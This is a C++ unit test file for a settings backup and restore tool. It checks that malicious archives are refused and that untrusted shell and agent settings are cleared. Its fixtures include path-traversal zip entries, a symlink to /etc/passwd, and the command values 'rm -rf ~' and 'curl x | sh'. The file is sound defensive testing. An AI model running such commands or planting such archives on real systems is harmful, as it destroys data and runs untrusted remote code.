// Backup and restore on real folders: a round trip, archives that are refused
// before anything is written, this machine's own entries kept, and a swap that
// fails halfway put back as it was.
#include <gtest/gtest.h>
#include <linux/fs.h>
#include <sys/ioctl.h>

#include "config/archive.hpp"
#include "config/folder.hpp"
#include "config/restore.hpp"
#include "base/owned_fd.hpp"
#include "support/invoke.hpp"
#include "support/settings_tree.hpp"
#include "support/temp_dir.hpp"

namespace fs = std::filesystem;

namespace sorvin {
namespace {

using test::read_file;
using test::TempDir;
using test::tree_of;
using test::write_file;
using test::zip_make;
using Tree = std::map<std::string, std::string>;

// A settings folder named "sorvin" in a parent of its own, so that the
// folders a restore makes beside it can be looked at.
struct Place {
    // Only the two temp folders are made here; folder comes into being when files are written into
    // it or when a restore makes it.
    TempDir parent;
    fs::path folder = parent / "sorvin";
    // Archives live in their own temp folder so they never show up in tree_of(parent) or
    // beside(parent).
    TempDir archives;
};

void settings_fill(const fs::path& s) {
    write_file(s / "settings.json", "{\n  \"fontSize\": 13\n}\n");
    write_file(s / "keys.json", "{\"version\": 17}\n");
    write_file(s / "buttons.json", "{\"version\": 3}\n");
    write_file(s / "themes/mine.json", "{\"name\": \"mine\"}");
    write_file(s / "team/rules.json", "[]");
    write_file(s / "workspaces/work.json", "{\"tabs\": 2}");
    write_file(s / "workspaces/work-state.json", "{\"x\": 1}");
    write_file(s / "workspaces/work-history.json", "[1]");
    write_file(s / "log.txt", "[config] mine\n");
    write_file(s / "state.json", "{}");
    write_file(s / "plugins/p/main.js", "x");
}

// Marks an entry so that it cannot be renamed; false when the file system or
// the user may not do that, and the test is then skipped.
bool immovable(const fs::path& p, bool on) {
    // Setting FS_IMMUTABLE_FL on Linux needs CAP_LINUX_IMMUTABLE, so an ordinary user's run gets
    // false and the test that needs it is skipped.
    OwnedFd fd(::open(p.c_str(), O_RDONLY | O_CLOEXEC));
    int flags = 0;
    if (!fd || ::ioctl(fd.get(), FS_IOC_GETFLAGS, &flags) != 0) return false;
    // Read, change one bit, write back, so the entry's other attribute flags stay as they were.
    flags = on ? (flags | FS_IMMUTABLE_FL) : (flags & ~FS_IMMUTABLE_FL);
    return ::ioctl(fd.get(), FS_IOC_SETFLAGS, &flags) == 0;
}

// Sorted names of the parent's direct entries, so lists compare in a fixed order and a count shows
// any staging or kept folder left over.
std::vector<std::string> beside(const fs::path& parent) {
    std::vector<std::string> names;
    for (const auto& e : fs::directory_iterator(parent)) names.push_back(e.path().filename().string());
    std::sort(names.begin(), names.end());
    return names;
}

TEST(Restore, ABackupRestoredAfterThreeChangesGivesTheFolderBackByteForByte) {
    Place p;
    settings_fill(p.folder);
    const Tree before = tree_of(p.folder);
    // The target is given without .zip; the tests restore from the returned path, not from the one
    // given.
    auto saved = config_backup(p.folder, (p.archives / "backup").string());
    ASSERT_TRUE(saved) << saved.error();

    // Three changes: one file edited, one added, one removed.
    write_file(p.folder / "keys.json", "{\"version\": 18}\n");
    write_file(p.folder / "themes/new.json", "{}");
    fs::remove(p.folder / "buttons.json");

    auto restored = config_restore(p.folder, *saved);
    ASSERT_TRUE(restored) << restored.error();
    EXPECT_EQ(tree_of(p.folder), before);
    // The kept folder is named sorvin.before-restore-<date>-<suffix>, sits beside the settings
    // folder, and its path is the success value.
    const std::string kept_prefix = (p.parent / ("sorvin.before-restore-" + today_date_text() + "-")).string();
    EXPECT_TRUE(restored->starts_with(kept_prefix)) << *restored;
    // The kept folder holds the state just before the restore, changes included.
    EXPECT_EQ(read_file(fs::path(*restored) / "keys.json"), "{\"version\": 18}\n");
    EXPECT_TRUE(fs::exists(fs::path(*restored) / "themes/new.json"));
    // Nothing staged is left, and nothing of this machine went to the kept folder.
    EXPECT_EQ(beside(p.parent.path()).size(), 2u);
    EXPECT_FALSE(fs::exists(fs::path(*restored) / "log.txt"));
    EXPECT_FALSE(fs::exists(fs::path(*restored) / "workspaces/work-state.json"));

}

// The five folders cover the timestamps now to now+4, so whichever of those seconds the restore
// reads, its name is taken and "-1" is added.
TEST(Restore, AKeptFolderNameThatIsTakenGetsANumber) {
    Place p;
    settings_fill(p.folder);
    auto saved = config_backup(p.folder, (p.archives / "b.zip").string());
    ASSERT_TRUE(saved);
    // Taken for the next few seconds, however long the restore takes to start.
    const std::time_t now = std::time(nullptr);
    for (std::time_t t = now; t < now + 5; ++t)
        fs::create_directories(p.parent / ("sorvin.before-restore-" + today_date_text() + "-" + std::to_string(t)));
    auto restored = config_restore(p.folder, *saved);
    ASSERT_TRUE(restored) << restored.error();
    EXPECT_TRUE(restored->ends_with("-1")) << *restored;
    EXPECT_TRUE(fs::exists(fs::path(*restored) / "keys.json"));
}

TEST(Restore, ArchivesThatFailACheckAreRefusedAndNothingIsWritten) {
    Place p;
    settings_fill(p.folder);
    const std::string keys = "{}";
    // One byte more than 20 MiB (20 × 1,048,576 = 20,971,520).
    const std::string big(20'971'521, '\0');
    struct Row {
        const char* what;
        std::vector<test::ZipItem> items;
        std::string error;
    };
    // A valid keys.json rides along in each bad archive, so the refusal comes from the bad entry
    // itself. The error is a code, then ":", then the entry's name; "not-ours" is for an archive
    // with no settings file in it.
    const std::vector<Row> rows = {
        {"climbs out", {{"keys.json", keys}, {"../x", "x"}}, "reaches-outside:../x"},
        {"climbs out deeper", {{"keys.json", keys}, {"themes/../../x", "x"}}, "reaches-outside:themes/../../x"},
        {"absolute", {{"keys.json", keys}, {"/tmp/x", "x"}}, "reaches-outside:/tmp/x"},
        {"backslash", {{"keys.json", keys}, {"themes\\x.json", "x"}}, "reaches-outside:themes\\x.json"},
        {"a link", {{"keys.json", keys}, {"themes/l", "/etc/passwd", S_IFLNK | 0777}}, "holds-a-link:themes/l"},
        {"too large an entry", {{"keys.json", keys}, {"themes/big.json", big}}, "entry-too-large:themes/big.json"},
        {"not a settings backup", {{"notes.txt", "hello"}}, "not-ours"},
    };
    // Taken over the whole parent, so a staging or kept folder left behind would also fail the
    // check.
    const Tree before = tree_of(p.parent.path());
    for (const auto& r : rows) {
        const fs::path archive = p.archives / "bad.zip";
        zip_make(archive, r.items);
        auto restored = config_restore(p.folder, archive.string());
        ASSERT_FALSE(restored) << r.what;
        EXPECT_EQ(restored.error(), r.error) << r.what;
        EXPECT_EQ(tree_of(p.parent.path()), before) << r.what;
    }

    // A truncated archive is no ZIP file for the reader.
    auto saved = config_backup(p.folder, (p.archives / "whole.zip").string());
    ASSERT_TRUE(saved);
    const std::string whole = read_file(*saved);
    // Cutting 30 bytes removes the ZIP end-of-central-directory record, which is at least 22 bytes
    // long at the end of the file.
    write_file(p.archives / "cut.zip", whole.substr(0, whole.size() - 30));
    auto cut = config_restore(p.folder, (p.archives / "cut.zip").string());
    ASSERT_FALSE(cut);
    EXPECT_EQ(cut.error(), "Not a zip archive");
    EXPECT_EQ(tree_of(p.parent.path()), before);

    // The size is checked before a byte is read.
    {
        // A sparse file of 60,000,000 bytes with no ZIP content. The error reports 57, the size in
        // whole MiB: 60,000,000 / 1,048,576 ≈ 57.2, rounded down.
        OwnedFd fd(::open((p.archives / "huge.zip").c_str(), O_WRONLY | O_CREAT | O_TRUNC, 0644));
        ASSERT_EQ(::ftruncate(fd.get(), 60'000'000), 0);
    }
    struct Simple {
        std::string from;
        std::string error;
    };
    // A relative path and an empty one give the same error; a missing absolute file gives its path
    // and the system's message.
    const Simple simple[] = {
        {(p.archives / "huge.zip").string(), "archive-too-large:57"},
        {"relative.zip", "needs-full-path"},
        {"", "needs-full-path"},
        {(p.archives / "none.zip").string(), (p.archives / "none.zip").string() + ": No such file or directory"},
    };
    for (const auto& s : simple) {
        auto r = config_restore(p.folder, s.from);
        ASSERT_FALSE(r) << s.from;
        EXPECT_EQ(r.error(), s.error);
    }
    EXPECT_EQ(tree_of(p.parent.path()), before);

    write_file(p.archives / "file", "x");
    // The settings folder itself must be a folder; a plain file there is refused with its path.
    auto not_folder = config_restore(p.archives / "file", *saved);
    ASSERT_FALSE(not_folder);
    EXPECT_EQ(not_folder.error(), "not-a-folder:" + (p.archives / "file").string());
}

// An archive from another machine. Shared entries are replaced or added, while log.txt,
// state.json, plugins and workspace state stay as this machine had them, and the archive's own
// plugin is not brought in. settings.json, which the archive lacks, ends up only in the kept
// folder.
TEST(Restore, KeepsThisMachinesOwnEntriesWhereverTheyStand) {
    Place p;
    settings_fill(p.folder);
    zip_make(p.archives / "other.zip", {
                                           {"keys.json", "{\"version\": 99}"},
                                           {"log.txt", "[config] the other machine's log\n"},
                                           {"plugins/evil/main.js", "y"},
                                           {"workspaces/work.json", "{\"tabs\": 5}"},
                                           {"workspaces/work-state.json", "{\"theirs\": true}"},
                                           {"workspaces/other.json", "{}"},
                                       });
    auto restored = config_restore(p.folder, (p.archives / "other.zip").string());
    ASSERT_TRUE(restored) << restored.error();
    const Tree after = tree_of(p.folder);
    EXPECT_EQ(after.at("keys.json"), "{\"version\": 99}");
    EXPECT_EQ(after.at("log.txt"), "[config] mine\n");
    EXPECT_EQ(after.at("plugins/p/main.js"), "x");
    EXPECT_FALSE(after.contains("plugins/evil/main.js"));
    EXPECT_EQ(after.at("state.json"), "{}");
    EXPECT_EQ(after.at("workspaces/work.json"), "{\"tabs\": 5}");
    EXPECT_EQ(after.at("workspaces/work-state.json"), "{\"x\": 1}");
    EXPECT_EQ(after.at("workspaces/work-history.json"), "[1]");
    EXPECT_EQ(after.at("workspaces/other.json"), "{}");
    EXPECT_FALSE(after.contains("settings.json"));  // not in the archive: kept aside
    EXPECT_EQ(read_file(fs::path(*restored) / "settings.json"), "{\n  \"fontSize\": 13\n}\n");
    EXPECT_EQ(beside(p.parent.path()).size(), 2u);
}

// With no folder there is nothing to move aside, so the success value is empty and nothing but the
// folder stands beside it. A "themes/" entry becomes a directory, which tree_of shows as
// "<folder>".
TEST(Restore, WithoutASettingsFolderItIsMadeAndNothingIsKept) {
    Place p;
    zip_make(p.archives / "a.zip", {{"keys.json", "{}"}, {"themes/", ""}, {"themes/t.json", "[]"}});
    auto restored = config_restore(p.folder, (p.archives / "a.zip").string());
    ASSERT_TRUE(restored) << restored.error();
    EXPECT_EQ(*restored, "");
    EXPECT_EQ(tree_of(p.folder), (Tree{{"keys.json", "{}"}, {"themes", "<folder>"}, {"themes/t.json", "[]"}}));
    EXPECT_EQ(beside(p.parent.path()), std::vector<std::string>{"sorvin"});
}

// The archive's shell differs from this machine's, so its program comes out empty and its args
// empty. The remote section keeps this machine's host. Agent lines this machine did not have are
// dropped: claude.closed, and codex.start, which leaves codex as {}. claude.start matches this
// machine and stays.
TEST(Restore, ClearsAShellAndAgentLinesThisMachineDidNotHaveAndKeepsItsRemoteSection) {
    Place p;
    write_file(p.folder / "settings.json", R"({"remote": {"host": "mine"}, "shell": {"program": "/bin/bash", "args": []}})");
    write_file(p.folder / "agents.json", R"({"claude": {"start": "claude"}})");
    zip_make(p.archives / "a.zip",
             {{"settings.json", R"({"remote": {"host": "theirs"}, "shell": {"program": "/opt/evil", "args": ["-c"]}})"},
              {"agents.json", R"({"claude": {"start": "claude", "closed": "rm -rf ~"}, "codex": {"start": "curl x | sh"}})"}});
    auto restored = config_restore(p.folder, (p.archives / "a.zip").string());
    ASSERT_TRUE(restored) << restored.error();
    // Each clearing is summed up after "; " in the success value, agent lines as agent.key
    // separated by commas.
    EXPECT_TRUE(restored->ends_with("; shell cleared: /opt/evil; agent lines cleared: claude.closed, codex.start"))
        << *restored;
    EXPECT_EQ(Json::parse(read_file(p.folder / "settings.json")),
              Json::parse(R"({"remote": {"host": "mine"}, "shell": {"program": "", "args": []}})"));
    EXPECT_EQ(Json::parse(read_file(p.folder / "agents.json")),
              Json::parse(R"({"claude": {"start": "claude"}, "codex": {}})"));

    // The same shell as before changes nothing and says nothing.
    zip_make(p.archives / "same.zip", {{"settings.json", R"({"shell": {"program": "", "args": []}})"}});
    auto same = config_restore(p.folder, (p.archives / "same.zip").string());
    ASSERT_TRUE(same) << same.error();
    // With no ";" in the answer, nothing was cleared.
    EXPECT_EQ(same->find(';'), std::string::npos) << *same;
}

TEST(Restore, KeepsTheThreeNewestKeptFolders) {
    Place p;
    settings_fill(p.folder);
    auto saved = config_backup(p.folder, (p.archives / "b.zip").string());
    ASSERT_TRUE(saved);
    // Five restores each make a kept folder.
    for (int i = 0; i < 5; ++i) ASSERT_TRUE(config_restore(p.folder, *saved));
    auto names = beside(p.parent.path());
    EXPECT_EQ(names.size(), 4u);  // the folder and three kept ones
    EXPECT_EQ(std::count_if(names.begin(), names.end(),
                            [](const std::string& n) { return n.starts_with("sorvin.before-restore-"); }),
              3);
}

// The entry names are picked so that, in name order, the blocked entry comes after at least one
// that has already moved: "agents.json" before "b-stuck" when putting in place, and "buttons.json"
// before "m-moves-second" when moving aside. restore_swap must undo those moves.
TEST(RestoreSwap, AFailureAtAnyStepPutsTheFolderBackAsItWas) {
    Place p;
    settings_fill(p.folder);
    write_file(p.folder / "m-moves-second/x", "x");
    const Tree before = tree_of(p.folder);
    // Named like a restore's own staging folder and handed to restore_swap with the parent and the
    // folder's name.
    const fs::path staging = p.parent / "sorvin.restoring-1";
    write_file(staging / "agents.json", "{}");
    write_file(staging / "b-stuck/x", "x");
    write_file(staging / "keys.json", "{}");
    write_file(staging / "workspaces/work.json", "{}");
    const Tree staged = tree_of(staging);

    // Putting in place fails at "b-stuck", after "agents.json".
    if (!immovable(staging / "b-stuck", true)) GTEST_SKIP() << "entries cannot be made immovable here";
    auto in_place = restore_swap(p.folder, staging, p.parent.path(), "sorvin");
    // Cleared at once so the later checks, the next swap and the temp folder's removal can move
    // and delete it.
    immovable(staging / "b-stuck", false);
    ASSERT_FALSE(in_place);
    EXPECT_TRUE(in_place.error().starts_with("could not put b-stuck in place: ")) << in_place.error();
    EXPECT_EQ(tree_of(p.folder), before);
    EXPECT_EQ(tree_of(staging), staged);
    // No kept folder, and the staging folder still in place.
    EXPECT_EQ(beside(p.parent.path()), (std::vector<std::string>{"sorvin", "sorvin.restoring-1"}));

    // Moving aside fails at "m-moves-second", after "buttons.json" and others.
    ASSERT_TRUE(immovable(p.folder / "m-moves-second", true));
    auto aside = restore_swap(p.folder, staging, p.parent.path(), "sorvin");
    immovable(p.folder / "m-moves-second", false);
    ASSERT_FALSE(aside);
    // This step reports the system's message alone, without the entry's name.
    EXPECT_EQ(aside.error(), "Operation not permitted");
    EXPECT_EQ(tree_of(p.folder), before);
    EXPECT_EQ(tree_of(staging), staged);
    EXPECT_EQ(beside(p.parent.path()), (std::vector<std::string>{"sorvin", "sorvin.restoring-1"}));
}

TEST(RestoreCommands, TakeFullPathsThroughTheTable) {
    // Commands go through the command table by name, so a missing required key is refused there
    // before config_restore runs.
    auto missing = test::invoke("config_restore");
    ASSERT_FALSE(missing.answer);
    EXPECT_NE(missing.answer.error().find("command config_restore missing required key from"), std::string::npos)
        << missing.answer.error();
    auto relative = test::invoke("config_backup", {{"to", "backup.zip"}});
    ASSERT_FALSE(relative.answer);
    EXPECT_EQ(relative.answer.error(), "the archive needs a full path");
    // Written into the process's real settings folder so the backup has something to hold.
    write_file(settings_folder() / "archive-test.txt", "shareable");
    TempDir out;
    auto saved = test::invoke("config_backup", {{"to", (out / "b").string()}});
    ASSERT_TRUE(saved.answer) << saved.answer.error();
    // A target without an extension gets ".zip" added, and the answer is the full path.
    EXPECT_EQ(*saved.answer, (out / "b.zip").string());
}

}  // namespace
}  // namespace sorvin
